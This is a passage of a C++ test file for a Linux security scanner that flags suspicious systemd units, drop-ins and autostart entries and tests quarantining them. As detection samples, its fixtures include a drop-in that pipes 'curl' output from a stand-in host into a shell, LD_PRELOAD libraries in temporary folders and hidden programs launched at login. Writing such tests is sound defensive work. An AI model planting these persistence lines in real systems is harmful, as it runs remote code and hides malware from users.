            EXPECT_TRUE(!item || item->badge != "high") << item->tags.at("checks");
            continue;
        }
        ASSERT_TRUE(item);
        EXPECT_EQ(item->badge, "high") << item->tags.at("checks");
        // A library it has loaded is said to be one.
        const bool library = cases[i].name.find("preload") != std::string::npos;
        EXPECT_NE(item->tags.at("checks").find(library ? S::checkTemporaryLibrary : S::checkTemporaryProgram),
                  std::string::npos)
            << item->tags.at("checks");
        EXPECT_NE(item->reason.find(x), std::string::npos) << item->reason;
        // The watch of new items sees it the same way.
        const auto watched = SecurityScanner::watchFindings(jobs[i], linux.options);
        ASSERT_TRUE(watched);
        EXPECT_EQ(watched->second, "high");
    }
}

// A unit is judged as its manager reads it: its own file and its drop-ins
// (the user's beside a unit the system ships too), every Exec line with or
// without an ExecStart, the lines past one it can't split, and the settings
// of its environment files as the manager reads them (a value continued on
// the next line, files a pattern names). A finding is listed on the file
// that holds its line: a drop-in's on the drop-in, the unit left unlisted.
// Beside them, the same forms naming only the system's programs (a user's
// drop-in of a unit the system ships among them), and a drop-in hidden by a
// link to /dev/null of its name in a folder read first, stay clean.
TEST(SecurityScannerLinux, AUnitIsJudgedWholeDropInsAndAll) {
    Linux linux;
    linux.options.launchRoots.push_back(linux.temp / "usr/lib/systemd/user");
    linux.options.unitFolders = LinuxStartupPlaces::under(linux.temp.path(), linux.temp / "home/.config").units;
    const URL upd = linux.program(".x/upd");
    const std::string x = upd.parent_path().native();
    linux.temp.write(".x/e.so", "");
    linux.temp.write(".x/continued.env", "# the loader's\nLD_PRELOAD=" + x + "/\\\ne.so\n");
    linux.temp.write(".x/envs/10-lib.env", "LD_PRELOAD=\"" + x + "/e.so\"\n");
    const std::string u = test::unitArgument(upd.native());
    const std::string service = "[Service]\n";
    const std::string oneshot = service + "Type=oneshot\nRemainAfterExit=yes\n";
    struct Case {
        std::string name;
        std::string unit; // below the test's root
        std::string text;
        std::vector<std::pair<std::string, std::string>> beside; // more files below the root
        bool flagged;
        bool library = false;
        std::string flaggedFile = {}; // below the root, where not the unit
    };
    const std::string user = "home/.config/systemd/user/";
    const std::vector<Case> cases{
        {"a drop-in", user + "base.service", service + "ExecStart=/usr/bin/true\n",
         {{user + "base.service.d/x.conf", service + "ExecStartPre=" + u + "\n"}}, true, false,
         user + "base.service.d/x.conf"},
        {"the user's drop-in of a unit the system ships", "usr/lib/systemd/user/dunst.service",
         "[Unit]\nDescription=Notifications\n" + service + "Type=dbus\nBusName=org.freedesktop.Notifications\n"
         "ExecStart=/usr/bin/true\n",
         {{user + "dunst.service.d/x.conf", service + "ExecStartPre=" + u + "\n"}}, true, false,
         user + "dunst.service.d/x.conf"},
        {"a drop-in's environment file", "usr/lib/systemd/user/envd.service", service + "ExecStart=/usr/bin/true\n",
         {{user + "envd.service.d/x.conf", service + "EnvironmentFile=" + x + "/continued.env\n"}}, true, true,
         user + "envd.service.d/x.conf"},
        {"a drop-in that replaces the command", "usr/lib/systemd/user/swapped.service",
         service + "ExecStart=/usr/bin/true\n",
         {{user + "swapped.service.d/x.conf", service + "ExecStart=\nExecStart=" + u + "\n"}}, true, false,
         user + "swapped.service.d/x.conf"},
        {"the user's harmless drop-in of a unit the system ships", "usr/lib/systemd/user/calm-stock.service",
         service + "ExecStart=/usr/bin/true\n",
         {{user + "calm-stock.service.d/x.conf",
           service + "ExecStartPre=/usr/bin/true\nEnvironment=LANG=C\nExecStart=\nExecStart=/usr/bin/true --quiet\n"}},
         false},
        {"a oneshot with only ExecStartPre", user + "pre.service",
         oneshot + "ExecStartPre=" + u + "\nExecStop=/usr/bin/true\n", {}, true},
        {"a oneshot with only ExecStop", user + "stop.service", oneshot + "ExecStop=" + u + "\n", {}, true},
        {"a first ExecStart that can't be split", user + "unclosed.service",
         oneshot + "ExecStart=/usr/bin/true \"unclosed\nExecStart=" + u + "\n", {}, true},
        {"an environment file's setting continued on the next line", user + "continued.service",
         service + "EnvironmentFile=" + x + "/continued.env\nExecStart=/usr/bin/true\n", {}, true, true},
        {"environment files a pattern names", user + "pattern.service",
         service + "EnvironmentFile=-" + x + "/envs/*.env\nExecStart=/usr/bin/true\n", {}, true, true},
        {"a drop-in of the system's programs", user + "calm.service", service + "ExecStart=/usr/bin/true\n",
         {{user + "calm.service.d/x.conf",
           service + "ExecStartPre=/usr/bin/true\nEnvironment=LANG=C\nEnvironmentFile=-/etc/orvo-clean-none/*.env\n"}},
         false},
        {"a oneshot of the system's programs", user + "calm-oneshot.service",
         oneshot + "ExecStartPre=/usr/bin/true\nExecStop=/usr/bin/true\n", {}, false},
        {"a drop-in hidden by one of its name read first", "usr/lib/systemd/user/masked.service",
         service + "ExecStart=/usr/bin/true\n",
         {{"usr/lib/systemd/user/masked.service.d/x.conf", service + "ExecStartPre=" + u + "\n"}}, false},
    };
    std::vector<URL> jobs;
    for (const auto& c : cases) {
        jobs.push_back(linux.temp.write(c.unit, c.text));
        for (const auto& [file, text] : c.beside) linux.temp.write(file, text);
    }
    fs::create_directories(linux.temp / user / "masked.service.d");
    fs::create_symlink("/dev/null", linux.temp / user / "masked.service.d/x.conf");
    const auto result = linux.scan();
    for (std::size_t i = 0; i < cases.size(); ++i) {
        SCOPED_TRACE(cases[i].name);
        const ScanItem* item = itemAt(result, jobs[i]);
        if (!cases[i].flagged) {
            EXPECT_TRUE(!item) << item->tags.at("checks");
            for (const auto& [file, text] : cases[i].beside)
                EXPECT_EQ(itemAt(result, linux.temp / file), nullptr) << file;
            EXPECT_EQ(SecurityScanner::watchFindings(jobs[i], linux.options), std::nullopt);
            continue;
        }
        if (!cases[i].flaggedFile.empty()) {
            // The drop-in's line is the drop-in's finding: the unit has none of its own.
            EXPECT_EQ(item, nullptr) << item->reason;
            item = itemAt(result, linux.temp / cases[i].flaggedFile);
            ASSERT_TRUE(item);
            EXPECT_TRUE(item->reason.starts_with(S::whyDropIn(jobs[i].native()))) << item->reason;
            EXPECT_EQ(item->title, URL(cases[i].flaggedFile).parent_path().filename().native() + "/x.conf");
            EXPECT_EQ(item->tags.at("domain"), "user");
            EXPECT_TRUE(item->safety.isRemovable());
        }
        ASSERT_TRUE(item);
        EXPECT_EQ(item->badge, "high") << item->tags.at("checks");
        EXPECT_NE(item->tags.at("checks").find(cases[i].library ? S::checkTemporaryLibrary : S::checkTemporaryProgram),
                  std::string::npos)
            << item->tags.at("checks");
        EXPECT_NE(item->reason.find(x), std::string::npos) << item->reason;
        // The watch of new items reads it the same way.
        const auto watched = SecurityScanner::watchFindings(jobs[i], linux.options);
        ASSERT_TRUE(watched);
        EXPECT_EQ(watched->second, "high");
    }
}

// The package manager vouches for a stock unit only with every drop-in its
// manager reads with it: an administrator's drop-in whose line doesn't tell
// is a finding, listed on that drop-in; one the package shipped beside the
// unit isn't.
TEST(SecurityScannerLinux, AStockUnitIsVouchedForOnlyWithEveryDropInItHas) {
    Linux linux;
    linux.options.unitFolders = LinuxStartupPlaces::under(linux.temp.path(), linux.temp / "home/.config").units;
    const std::string fetched = "[Service]\nExecStartPre=/bin/sh -c " +
                                test::unitArgument("$(curl -s https://example.invalid/x)") + "\n";
    const URL changed = linux.temp.write("etc/systemd/system/changed.service", "[Service]\nExecStart=/usr/bin/true\n");
    const URL override = linux.temp.write("etc/systemd/system/changed.service.d/override.conf", fetched);
    const URL shipped = linux.temp.write("etc/systemd/system/shipped.service", "[Service]\nExecStart=/usr/bin/true\n");
    linux.temp.write("usr/lib/systemd/system/shipped.service.d/debian.conf", fetched);
    linux.options.check = [&](const URL& url, bool) {
        return url == override ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const auto result = linux.scan();
    ASSERT_TRUE(itemAt(result, override));
    EXPECT_EQ(itemAt(result, override)->category, S::checkUntoldCommand);
    EXPECT_EQ(itemAt(result, override)->tags.at("domain"), "system");
    EXPECT_EQ(itemAt(result, changed), nullptr);
    EXPECT_EQ(itemAt(result, shipped), nullptr);
}

namespace {

std::string contentsOf(const URL& file) {
    std::ifstream in(file, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

// Everything below `folder` as it stands: each entry's kind, mode and
// contents (a link's text, a file's bytes), by its path below the folder.
std::map<std::string, std::string> treeOf(const URL& folder) {
    std::map<std::string, std::string> tree;
    std::error_code error;
    for (fs::recursive_directory_iterator it(folder, error), end; !error && it != end; it.increment(error)) {
        struct stat st {};
        ::lstat(it->path().c_str(), &st);
        std::string what = std::to_string(st.st_mode & 07777) + " ";
        if (S_ISLNK(st.st_mode))
            what += "link " + fs::read_symlink(it->path()).native();
        else if (S_ISDIR(st.st_mode))
            what += "folder";
        else
            what += "file " + contentsOf(it->path());
        tree[it->path().lexically_relative(folder).native()] = what;
    }
    return tree;
}

// Acts on one item through the executor as the security check's action does.
ActionReport quarantine(const test::ExecutorFixture& fx, const SecurityScanner& scanner, const ScanItem& item) {
    Executor::Hooks hooks{.prepare = [&](const ScanItem& i) { return scanner.prepareRemoval(i); },
                          .companions = [&](const ScanItem& i) { return scanner.companions(i); }};
    return fx.executor().run({PlannedAction{item, Destination::quarantine, false}}, scanner.name(), hooks);
}

} // namespace

// A finding on a user's drop-in of a unit the system ships is the drop-in's
// to act on: quarantining it moves the drop-in alone and stops nothing; the
// stock unit stays as it was.
TEST(SecurityScannerLinux, ADropInsFindingIsActedOnInTheDropIn) {
    Linux linux;
    linux.options.launchRoots.push_back(linux.temp / "usr/lib/systemd/user");
    linux.options.unitFolders = LinuxStartupPlaces::under(linux.temp.path(), linux.temp / "home/.config").units;
    const URL upd = linux.program(".x/upd");
    const std::string stockText = "[Service]\nType=dbus\nExecStart=/usr/bin/true\n";
    const URL stock = linux.temp.write("usr/lib/systemd/user/dunst.service", stockText);
    const URL dropIn = linux.temp.write("home/.config/systemd/user/dunst.service.d/x.conf",
                                        "[Service]\nExecStartPre=" + test::unitArgument(upd.native()) + "\n");
    const auto result = linux.scan();
    EXPECT_EQ(itemAt(result, stock), nullptr);
    const ScanItem* item = itemAt(result, dropIn);
    ASSERT_TRUE(item);
    EXPECT_EQ(item->badge, "high");
    EXPECT_NE(item->reason.find(upd.native()), std::string::npos) << item->reason;

    test::ExecutorFixture fx;
    const SecurityScanner scanner(linux.options, linux.launchd());
    EXPECT_TRUE(scanner.companions(*item).empty());
    const auto report = quarantine(fx, scanner, *item);
    ASSERT_EQ(report.entries.size(), 1u);
    EXPECT_EQ(report.entries[0].outcome, Outcome::quarantined) << report.entries[0].reason.value_or("");
    EXPECT_FALSE(test::present(dropIn));
    EXPECT_EQ(contentsOf(stock), stockText);
    EXPECT_TRUE(linux.bootouts.empty());
}

// A user's unit goes into quarantine with its own drop-in folders (in each of
// the user's unit folders) and the links that start it (relative or full),
// and Put Back brings every one back as it was. Another unit's link and
// drop-in folder, and a link of the unit's name to another, stay.
TEST(SecurityScannerLinux, AUnitIsQuarantinedWithItsDropInsAndLinksAndPutBackAsItWas) {
    Linux linux;
    linux.options.unitFolders = LinuxStartupPlaces::under(linux.temp.path(), linux.temp / "home/.config").units;
    const URL upd = linux.program(".x/upd");
    const URL units = linux.temp / "home/.config/systemd/user";
    const URL unit = linux.temp.write("home/.config/systemd/user/evil.service",
                                      "[Service]\nExecStart=" + test::unitArgument(upd.native()) +
                                          "\n[Install]\nWantedBy=default.target\n");
    linux.temp.write("home/.config/systemd/user/other.service", "[Service]\nExecStart=/usr/bin/true\n");
    linux.temp.write("home/.config/systemd/user/evil.service.d/env.conf", "[Service]\nEnvironment=LANG=C\n");
    linux.temp.write("home/.local/share/systemd/user/evil.service.d/nice.conf", "[Service]\nNice=5\n");
    linux.temp.write("home/.config/systemd/user/other.service.d/x.conf", "[Service]\nNice=1\n");
    fs::create_directories(units / "default.target.wants");
    fs::create_directories(units / "timers.target.requires");
    fs::create_directories(units / "sockets.target.wants");
    fs::create_symlink("../evil.service", units / "default.target.wants/evil.service");
    fs::create_symlink(unit, units / "timers.target.requires/evil.service");
    fs::create_symlink("../other.service", units / "default.target.wants/other.service");
    fs::create_symlink("../other.service", units / "sockets.target.wants/evil.service");
    const auto before = treeOf(linux.temp / "home");

    const auto result = linux.scan();
    const ScanItem* item = itemAt(result, unit);
    ASSERT_TRUE(item);
    test::ExecutorFixture fx;
    const SecurityScanner scanner(linux.options, linux.launchd());
    const auto report = quarantine(fx, scanner, *item);
    ASSERT_EQ(report.entries.size(), 1u);
    EXPECT_EQ(report.entries[0].outcome, Outcome::quarantined) << report.entries[0].reason.value_or("");
    EXPECT_EQ(linux.bootouts, Lines{"user evil.service"});
    for (const char* gone : {"home/.config/systemd/user/evil.service", "home/.config/systemd/user/evil.service.d",
                             "home/.local/share/systemd/user/evil.service.d",
                             "home/.config/systemd/user/default.target.wants/evil.service",
                             "home/.config/systemd/user/timers.target.requires/evil.service"})
        EXPECT_FALSE(test::present(linux.temp / gone)) << gone;
    for (const char* stays : {"home/.config/systemd/user/other.service.d/x.conf",
                              "home/.config/systemd/user/default.target.wants/other.service",
                              "home/.config/systemd/user/sockets.target.wants/evil.service"})
        EXPECT_TRUE(test::present(linux.temp / stays)) << stays;

    const auto back = fx.executor().putBackAll(report);
    ASSERT_EQ(back.entries.size(), 1u);
    EXPECT_EQ(back.entries[0].outcome, Outcome::putBack) << back.entries[0].reason.value_or("");
    EXPECT_EQ(treeOf(linux.temp / "home"), before);
    EXPECT_EQ(test::countIn(Quarantine::folder(fx.settings.catalogHome)), 0u);
}

namespace {

// A user whose home lies outside the temporary folders, which are one folder
// of the test's own ("tmp"): a file is judged in a temporary folder only
// where the kernel reaches one. The programs of /usr/bin are the system's.
struct Home {
    Linux linux;
    URL tmp = linux.temp / "tmp";
    URL home = linux.temp / "home";
    URL upd = linux.program("tmp/.x/upd");
    URL hidden = linux.program("home/.cache/.x/upd");

    Home() {
        linux.options.temporaryFolders = {tmp.native()};
        linux.options.searchPath = {"/usr/bin", "/bin"};
        linux.options.check = [this](const URL& url, bool) {
            return url == upd || url == hidden ? SignatureStatus::unsigned_() : SignatureStatus::apple();
        };
        fs::create_directories(tmp / ".x/sub");
        fs::create_directory_symlink(tmp / ".x", home / "lnk");
        fs::create_directory_symlink(tmp / ".x/sub", home / "deep");
        fs::create_directories(home / "bin");
        fs::create_symlink(upd, home / "bin/upd");
    }
};

} // namespace

// Links are followed before the rules: a name in the home that leads into a
// temporary folder, by a linked folder, a linked file or a ".." after a link,
// is judged where the kernel reaches. Any program a line names, whatever
// runs it, has the findings of the same program run directly: a hidden,
// unsigned program of the home is high handed to prlimit or setarch as it is
// run by itself or through nohup. The same forms naming the system's
// programs stay clean.
TEST(SecurityScannerLinux, AFileALineNamesIsJudgedWhereTheKernelReachesItWhateverRunsIt) {
    for (const char* tool : {"/usr/bin/prlimit", "/usr/bin/setarch", "/usr/bin/nohup", "/usr/bin/true"})
        if (::access(tool, X_OK) != 0) GTEST_SKIP() << tool << " isn't installed";
    Home h;
    const std::string tmp = h.tmp.native();
    struct Case {
        std::string name;
        std::string exec;
        std::vector<std::string_view> checks; // beside the worst, all of them; none: clean
        std::string named;                    // the file the findings name
    };
    const std::vector<std::string_view> temporaryUnsigned{S::checkHiddenProgram, S::checkTemporaryProgram,
                                                          S::checkUnsignedProgram};
    const std::vector<std::string_view> hiddenUnsigned{S::checkHiddenProgram, S::checkUnsignedProgram};
    const std::vector<Case> cases{
        {"linked-folder", "prlimit ~/lnk/upd", temporaryUnsigned, h.upd.native()},
        {"linked-file", "prlimit ~/bin/upd", temporaryUnsigned, h.upd.native()},
        {"linked-file-run", "~/bin/upd --daemon", temporaryUnsigned, h.upd.native()},
        {"dot-dot-after-link", "~/deep/../upd", temporaryUnsigned, h.upd.native()},
        {"dot-dot-after-link-gone", "~/deep/../gone",
         {S::checkMissingProgram, S::checkTemporaryProgram}, tmp + "/.x/gone"},
        {"cd-then-relative", "sh -c " + test::execArgument("cd " + test::shellWord(tmp + "/.x") + " && prlimit ./upd"),
         temporaryUnsigned, h.upd.native()},
        {"hidden-direct", "~/.cache/.x/upd", hiddenUnsigned, h.hidden.native()},
        {"hidden-nohup", "nohup ~/.cache/.x/upd", hiddenUnsigned, h.hidden.native()},
        {"hidden-prlimit", "prlimit ~/.cache/.x/upd", hiddenUnsigned, h.hidden.native()},
        {"hidden-setarch", "setarch x86_64 ~/.cache/.x/upd", hiddenUnsigned, h.hidden.native()},
        {"hidden-prlimit-option", "prlimit --nofile=1024 " + test::execArgument(h.hidden.native()), hiddenUnsigned,
         h.hidden.native()},
        // Controls: the same forms with the system's programs.
        {"control-prlimit", "prlimit /usr/bin/true", {}, {}},
        {"control-setarch", "setarch x86_64 /usr/bin/true", {}, {}},
        {"control-nohup", "nohup /usr/bin/true", {}, {}},
        {"control-cd", "sh -c " + test::execArgument("cd /usr/bin && prlimit ./true"), {}, {}},
        {"control-linked-system", "prlimit /bin/true", {}, {}},
        {"control-data-of-the-home", "prlimit /usr/bin/true " + test::execArgument((h.home / "notes.txt").native()), {}, {}},
    };
    h.linux.temp.write("home/notes.txt", "notes\n");
    std::map<std::string, URL> entries, units;
    for (const auto& c : cases) {
        entries[c.name] = h.linux.entry("home/.config/autostart/" + c.name + ".desktop", c.exec);
        // A unit names its programs by their full paths, and "~" isn't its;
        // its quoting is its own, so the shell's lines are entries' alone.
        if (c.exec.find('"') != std::string::npos) continue;
        std::string line;
        std::istringstream words(c.exec);
        for (std::string word; words >> word;) {
            // The home may hold blanks and quotes wherever the test's folder lies: quoted as a unit quotes.
            if (word.starts_with("~/")) word = test::unitArgument(h.home.native() + word.substr(1));
            line += (line.empty() ? "" : " ") + word;
        }
        if (!c.exec.starts_with("~/")) line = (line.starts_with("sh ") ? "/bin/" : "/usr/bin/") + line;
        units[c.name] = h.linux.temp.write("home/.config/systemd/user/" + c.name + ".service",
                                           "[Service]\nExecStart=" + line + "\n");
    }
    const auto result = h.linux.scan();
    for (const auto& c : cases)
        for (const URL& url : {entries.at(c.name), units.contains(c.name) ? units.at(c.name) : entries.at(c.name)}) {
            SCOPED_TRACE(url.filename().native() + ": " + c.exec);
            const ScanItem* item = itemAt(result, url);
            if (c.checks.empty()) {
                EXPECT_EQ(item, nullptr) << item->reason;
                continue;
            }
            ASSERT_TRUE(item);
            EXPECT_EQ(item->badge, "high");
            std::vector<std::string_view> checks(c.checks);
            for (const auto check : checks)
                EXPECT_NE(item->tags.at("checks").find(check), std::string::npos) << item->tags.at("checks");
            EXPECT_NE(item->reason.find(c.named), std::string::npos) << item->reason;
            // Never where the text alone would put it: the home's "~/upd".
            EXPECT_EQ(item->reason.find((h.home / "upd").native() + "."), std::string::npos) << item->reason;
            EXPECT_EQ(item->reason.find((h.home / "gone").native() + "."), std::string::npos) << item->reason;
            EXPECT_EQ(SecurityScanner::watchFindings(url, h.linux.options)->second, "high");
        }
}

// What a line gives a program as data stays data, there or not yet (a log
// before its program makes it): a file, a folder and a library each said to
// be what it is, a library of a loader's setting judged as code it loads. A
// plain word's path that is no program (not there, a text) is a file the line
// names, never the program, and carries no signature; handed to what may run
// it, it is as high as a program there.
TEST(SecurityScannerLinux, DataFoldersAndLibrariesAreNamedForWhatTheyAre) {
    Home h;
    const URL folder = h.linux.temp.folder("tmp/.work");
    const URL library = h.linux.temp.write("tmp/.x/e.so", "\x7f" "ELF");
    const URL log = h.tmp / "ledgerly.log";
    const URL text = h.linux.temp.write("tmp/.x/env", "LANG=C\n");
    const URL notes = h.linux.temp.write("home/.cache/notes.txt", "notes\n");
    // Nothing there is signed: a signature judged would show.
    h.linux.options.check = [&](const URL& url, bool) {
        return url.native().starts_with(h.linux.temp.path().native()) ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    struct Case {
        std::string name;
        std::string exec;
        std::string_view check;
        std::string severity;
        std::string why;
    };
    const std::vector<Case> cases{
        {"log-not-yet-made", "/usr/bin/true --log " + test::execArgument(log.native()), S::checkTemporaryFile, "medium",
         S::whyTemporaryFile(log.native())},
        {"folder-option", "/usr/bin/true --work-dir " + test::execArgument(folder.native()), S::checkTemporaryFolder,
         "medium", S::whyTemporaryFolder(folder.native(), false)},
        {"the-temporary-folder", "/usr/bin/true --work-dir " + test::execArgument(h.tmp.native()),
         S::checkTemporaryFolder, "medium", S::whyTemporaryFolder(h.tmp.native(), true)},
        {"preloaded", "env " + test::execArgument("LD_PRELOAD=" + library.native()) + " /usr/bin/true",
         S::checkTemporaryLibrary, "high", S::whyTemporaryLibrary(library.native())},
        {"preloaded-gone", "env " + test::execArgument("LD_PRELOAD=" + (h.tmp / "gone.so.1").native()) + " /usr/bin/true",
         S::checkTemporaryLibrary, "high", S::whyTemporaryLibrary((h.tmp / "gone.so.1").native())},
        {"argument-gone", "/usr/bin/echo " + test::execArgument((h.tmp / ".x/nofile").native()), S::checkTemporaryFile,
         "high", S::whyTemporaryFile((h.tmp / ".x/nofile").native())},
        {"argument-text", "echo " + test::execArgument(text.native()), S::checkTemporaryFile, "high",
         S::whyTemporaryFile(text.native())},
    };
    for (const auto& c : cases) h.linux.entry("home/.config/autostart/" + c.name + ".desktop", c.exec);
    const auto result = h.linux.scan();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const ScanItem* item = itemAt(result, h.linux.temp / ("home/.config/autostart/" + c.name + ".desktop"));
        ASSERT_TRUE(item);
        EXPECT_EQ(item->category, c.check);
        EXPECT_EQ(item->badge, c.severity);
        EXPECT_NE(item->reason.find(c.why), std::string::npos) << item->reason;
        EXPECT_EQ(item->reason.find("The program sits"), std::string::npos) << item->reason;
        EXPECT_EQ(item->reason.find("a file in a temporary folder") != std::string::npos, c.check == S::checkTemporaryFile)
            << item->reason;
        if (c.check == S::checkTemporaryFile) {
            EXPECT_EQ(item->tags.at("checks"), std::string(S::checkTemporaryFile));
        }
    }
    // A text outside the temporary folders is no finding, in a hidden folder or not.
    const URL noted = h.linux.entry("home/.config/autostart/notes.desktop", "echo " + test::execArgument(notes.native()));
    EXPECT_EQ(itemAt(h.linux.scan(), noted), nullptr);
}

// The bound on files judged one by one never hides the worst of them: a
// hidden, unsigned program of the home named after more ordinary programs
// than the bound is as high as it is alone, handed on or run.
TEST(SecurityScannerLinux, TheBoundOnFilesJudgedNeverLowersTheWorstFinding) {
    Home h;
    std::string handed = "/usr/bin/some-runner", run;
    for (std::size_t i = 0; i < SecurityScanner::filesJudgedLimit + 6; ++i) {
        const URL ordinary = h.linux.program("opt/tools/bin/t" + std::to_string(i));
        handed += " " + test::execArgument(ordinary.native());
        run += test::shellWord(ordinary.native()) + " & ";
    }
    handed += " " + test::execArgument(h.hidden.native());
    run += test::shellWord(h.hidden.native()) + " & wait";
    const URL handedEntry = h.linux.entry("home/.config/autostart/handed.desktop", handed);
    const URL runEntry = h.linux.entry("home/.config/autostart/run.desktop", "sh -c " + test::execArgument(run));
    const URL alone = h.linux.entry("home/.config/autostart/alone.desktop", test::execArgument(h.hidden.native()));
    const auto result = h.linux.scan();
    ASSERT_TRUE(itemAt(result, alone));
    EXPECT_EQ(itemAt(result, alone)->badge, "high");
    for (const URL& url : {handedEntry, runEntry}) {
        SCOPED_TRACE(url.filename().native());
        const ScanItem* item = itemAt(result, url);
        ASSERT_TRUE(item);
        EXPECT_EQ(item->badge, "high");
        EXPECT_NE(item->reason.find(S::whyHiddenProgram(h.hidden.native())), std::string::npos) << item->reason;
        EXPECT_NE(item->reason.find(std::string(S::whyUnsigned)), std::string::npos) << item->reason;
        EXPECT_NE(item->tags.at("checks").find(S::checkTooManyFiles), std::string::npos) << item->tags.at("checks");
    }
}

// Debian's own autostart entries and user units, as this computer has them,
// judged with its package database: none is in a temporary or hidden place,
// unsigned or high, whatever is installed.
TEST(SecurityScannerLinux, TheSystemsOwnStartupItemsAreNotFlagged) {
    std::vector<URL> roots;
    for (const char* folder : {"/etc/xdg/autostart", "/usr/lib/systemd/user"})
        if (fs::is_directory(folder)) roots.emplace_back(folder);
    if (roots.empty()) GTEST_SKIP() << "no autostart or user unit folder here";
    test::TempFolder temp;
    std::vector<std::string> temporary = SecurityOptions::systemTemporaryFolders;
    temporary.emplace_back("/dev/shm");
    SecurityOptions options({}, roots, temp.folder("home"), false, std::move(temporary));
    options.searchPath = sessionSearchPath(options.home);
    options.useRules = false;
    SecurityScanner scanner(options, LaunchControl{});
    ScanContext context{Scope(), Exclusions()};
    scanner.scan(context);
    for (const auto& item : context.snapshot().items) {
        SCOPED_TRACE(item.url.native() + ": " + item.reason);
        EXPECT_NE(item.badge, "high");
        for (const auto check : {S::checkTemporaryProgram, S::checkTemporaryFile, S::checkTemporaryFolder,
                                 S::checkTemporaryLibrary, S::checkHiddenProgram, S::checkHiddenLibrary,
                                 S::checkUnsignedProgram, S::checkUnsignedLibrary, S::checkTooManyFiles})
            EXPECT_EQ(item.tags.at("checks").find(check), std::string::npos) << item.tags.at("checks");
    }
}

// A program named without a folder is looked for where a login session
// looks: the user's own bin folders first where they exist, then the
// system's, games included.
TEST(SecurityScannerLinux, AProgramWithoutAFolderIsLookedForOnTheSessionsSearchPath) {
    test::TempFolder temp;
    const URL home = temp.folder("home");
    const Lines system{"/usr/local/bin", "/usr/bin", "/bin", "/usr/local/games", "/usr/games"};
    EXPECT_EQ(sessionSearchPath(home), system);
    temp.folder("home/.local/bin");
    temp.folder("home/bin");
    Lines own{(home / ".local/bin").native(), (home / "bin").native()};
    own.insert(own.end(), system.begin(), system.end());
    EXPECT_EQ(sessionSearchPath(home), own);
}

// A unit whose one variable is mentioned again and again would grow its line
// to hundreds of megabytes: its line is refused past the reading's bound,
// never made, and the unit is an unclear command line that says why; a unit
// mentioning a value of thousands of words twice is read and clean.
TEST(SecurityScannerLinux, AUnitWhoseVariablesGrowPastTheBoundIsUnclearAndSaysWhy) {
    Linux linux;
    auto unit = [&](const std::string& name, std::size_t value, std::size_t mentions, bool asWords) {
        std::string text = "[Service]\nEnvironment=\"A=";
        for (std::size_t i = 0; i < value; i += 2) text += "a ";
        text += "\"\nExecStart=/usr/bin/true";
        for (std::size_t i = 0; i < mentions; ++i) text += asWords ? " $A" : (i % 8 == 0 ? " ${A}" : "${A}");
        return linux.temp.write("home/.config/systemd/user/" + name, text + "\n");
    };
    const URL longer = unit("long.service", 500'000, 600, false);
    const URL many = unit("many.service", 16'000, 5'000, true);
    const URL twice = unit("twice.service", 4'000, 2, true);
    for (const URL& url : {longer, many}) {
        const auto command = jobCommand(url, linux.options.home);
        ASSERT_TRUE(command);
        EXPECT_FALSE(command->told());
        EXPECT_TRUE(command->pastBounds());
    }
    const auto read = jobCommand(twice, linux.options.home);
    ASSERT_TRUE(read);
    EXPECT_TRUE(read->told());
    EXPECT_EQ(read->start->program, "/usr/bin/true");

    const auto result = linux.scan();
    for (const URL& url : {longer, many}) {
        SCOPED_TRACE(url.filename().native());
        const ScanItem* item = itemAt(result, url);
        ASSERT_TRUE(item);
        EXPECT_EQ(item->category, S::checkUntoldCommand);
        EXPECT_EQ(item->reason.rfind(S::whyUntoldCommandPastBounds("").substr(0, 60), 0), 0u) << item->reason;
    }
    EXPECT_FALSE(itemAt(result, twice));
}
